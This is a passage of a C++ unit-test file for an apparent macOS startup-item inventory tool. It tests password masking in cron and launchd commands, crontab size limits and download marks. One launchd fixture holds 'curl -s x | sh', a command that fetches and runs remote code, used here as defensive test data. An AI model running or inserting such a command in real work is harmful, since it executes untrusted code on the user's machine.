    text += " " + reason.evidence.value_or("") + " " + reason.file.value_or("") + " " +
            reason.text.value_or("");
  return text;
}

// A password fed to sudo is never kept; the item's id is still that of the line as it is.
TEST_F(InventoryTest, APasswordFedToSudoIsNotKept) {
  fs->file("/usr/local/bin/job", kMachO);
  const std::string line = "0 * * * * echo hunter2 | sudo -S /usr/local/bin/job";
  const auto cron = readCronLine(inventory(), line);
  ASSERT_TRUE(cron);
  // The id is made from the line before the password is masked, so it equals the id of the raw
  // line. The mask is four stars, whatever the length of the password.
  EXPECT_EQ(cron->id(), "/cron/" + cronLineID(line));
  EXPECT_EQ(cron->label, "echo **** | sudo -S /usr/local/bin/job");
  EXPECT_THAT(cron->arguments,
              ElementsAre("echo", "****", "|", "sudo", "-S", "/usr/local/bin/job"));
  EXPECT_EQ(keptText(*cron).find("hunter2"), std::string::npos);

  traits = std::make_shared<MarkerTraits>(
      std::vector<MarkerTraits::Marker>{{"sudo -S", Reason::Kind::asksForPassword}});
  const StartupItem job = launchdItem(
      {{"Label", "com.example.job"},
       {"ProgramArguments",
        PlistArray{"/bin/sh", "-c", "echo hunter2 | sudo -S /usr/local/bin/job; curl -s x | sh"}}});
  EXPECT_THAT(job.arguments, ElementsAre("/bin/sh", "-c",
                                         "echo **** | sudo -S /usr/local/bin/job; curl -s x | sh"));
  // Looks for the masked text first, so that the missing password below cannot come from the
  // command being left out altogether.
  EXPECT_NE(keptText(job).find("echo **** | sudo -S"), std::string::npos);
  EXPECT_EQ(keptText(job).find("hunter2"), std::string::npos);
}

TEST_F(InventoryTest, TheCrontabFileOfTheUser) {
  EXPECT_THAT(crontabOf(*fs, roots).lines, IsEmpty());
  // The file has Windows and Unix line ends, and both are taken off. Once the file under
  // /usr/lib/cron/tabs exists as well, it alone is read and this one is passed over.
  fs->file("/private/var/at/tabs/fixture", "MAILTO=me\r\n@reboot /bin/b\n");
  EXPECT_THAT(crontabOf(*fs, roots).lines, ElementsAre("MAILTO=me", "@reboot /bin/b"));
  fs->file("/usr/lib/cron/tabs/fixture", "@reboot /bin/a");
  EXPECT_THAT(crontabOf(*fs, roots).lines, ElementsAre("@reboot /bin/a"));
  EXPECT_EQ(crontabOf(*fs, roots).cut, std::nullopt);
}

// A job after a megabyte of comments is listed; a crontab past the limit says the rest was not
// read, in an item of its own.
TEST_F(InventoryTest, ACrontabIsReadWholeOrSaysWhereItWasCut) {
  const std::string tab = "/usr/lib/cron/tabs/fixture";
  const std::string comments = std::string(1048576, '#') + "\n";
  fs->file(tab, comments + "@reboot /opt/late\n");
  EXPECT_THAT(crontabOf(*fs, roots).lines,
              ElementsAre(comments.substr(0, 1048576), "@reboot /opt/late"));

  // The first line takes 19 characters, so with this filler the text stands at the limit less 6.
  // Six characters fit: the line end and "@rebo". The limit thus falls inside the "cut-in-two"
  // line, which must be dropped whole and not handed on as a shorter command.
  std::string huge(kCrontabLimit - 25, '#');
  huge += "\n@reboot /opt/cut-in-two\n@reboot /opt/unread\n";
  fs->file(tab, "@reboot /opt/first\n" + huge);
  const Crontab cut = crontabOf(*fs, roots);
  EXPECT_EQ(cut.cut, ItemPath(tab));
  ASSERT_EQ(cut.lines.size(), 2u);
  EXPECT_EQ(cut.lines[0], "@reboot /opt/first");

  crontab = cut.lines;
  crontabCut = cut.cut;
  const std::vector<StartupItem> items = readCronItems(inventory()).items;
  // The filler line is a comment and gives no item, so the second item is the notice about the
  // cut, under the path of the crontab itself.
  ASSERT_EQ(items.size(), 2u);
  EXPECT_EQ(items[0].label, "/opt/first");
  EXPECT_EQ(items[1].path, ItemPath(tab));
  EXPECT_TRUE(items[1].unreadable);
  EXPECT_EQ(items[1].facts,
            (std::vector<Reason>{{.kind = Kind::couldNotRead, .evidence = tab, .file = "rest"}}));
  EXPECT_EQ(Judge::verdict(items[1], {}).level, Level::unusual);
}

TEST_F(InventoryTest, MarksComeFromTheDownloadingAppWhenNotGiven) {
  // With no source of marks, the app told by downloadedBy makes the mark: it counts as a download,
  // with no address known. Where no app is told there is no mark at all, and not an empty one.
  Inventory look = inventory();
  look.marks = nullptr;
  look.downloadedBy = [](const ItemPath& path) -> std::optional<std::string> {
    if (path == ItemPath("/d/x")) return "Safari";
    return std::nullopt;
  };
  const DownloadMark safari{.app = "Safari", .download = true, .whereFrom = std::nullopt};
  EXPECT_EQ(look.markOf(ItemPath("/d/x")), safari);
  EXPECT_EQ(look.markOf(ItemPath("/d/y")), std::nullopt);
  EXPECT_EQ(Inventory{}.user, 0u);  // root, unless the reader tells the user
}

}  // namespace
}  // namespace tarvik
